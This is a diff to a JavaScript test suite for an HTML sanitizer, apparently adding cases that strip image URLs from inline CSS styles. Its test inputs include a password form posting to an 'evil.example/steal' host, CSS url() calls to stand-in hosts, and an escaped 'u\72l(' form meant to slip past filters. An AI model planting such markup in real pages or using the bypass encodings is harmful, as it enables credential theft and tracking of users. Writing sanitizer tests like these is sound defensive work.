@@ -26,6 +26,14 @@ describe('vqRichText', () => {
     // Forms and their controls, with whatever they would send to.
     ['<form action="https://evil.example/steal"><input type="password" name="p"><button>确定</button></form><p>x</p>', '确定<p>x</p>'],
     ['<textarea>a</textarea><select><option>b</option></select><p formaction="https://e/x">c</p>', 'ab<p>c</p>'],
+    // A style's pictures follow the same rule; its other declarations stay.
+    ['<p style="color:red;background:url(//evil.example/x.png) no-repeat">x</p>', '<p style="color:red">x</p>'],
+    ['<p style="background-image:url(\'/app/x.png\'); color: red">x</p>', '<p style="color: red">x</p>'],
+    ['<p style="background:URL( &quot;data:image/png;base64,AAAA&quot; )">x</p>', '<p>x</p>'],
+    ['<p style="background:u\\72l(//e.example/x)">x</p>', '<p>x</p>'],
+    ['<p style="background-image:-webkit-image-set(\'//e.example/x.png\' 1x)">x</p>', '<p>x</p>'],
+    ['<p style="background:url(https://x/a.png) no-repeat;width:50%">x</p>', '<p style="background:url(https://x/a.png) no-repeat;width:50%">x</p>'],
+    ['<p style="font-family:\\5FAE\\8F6F\\96C5\\9ED1;color:#fff">x</p>', '<p style="font-family:\\5FAE\\8F6F\\96C5\\9ED1;color:#fff">x</p>'],
     [null, ''],
   ])('%s', (html, expected) => {
     expect(shown(html)).toBe(expected)
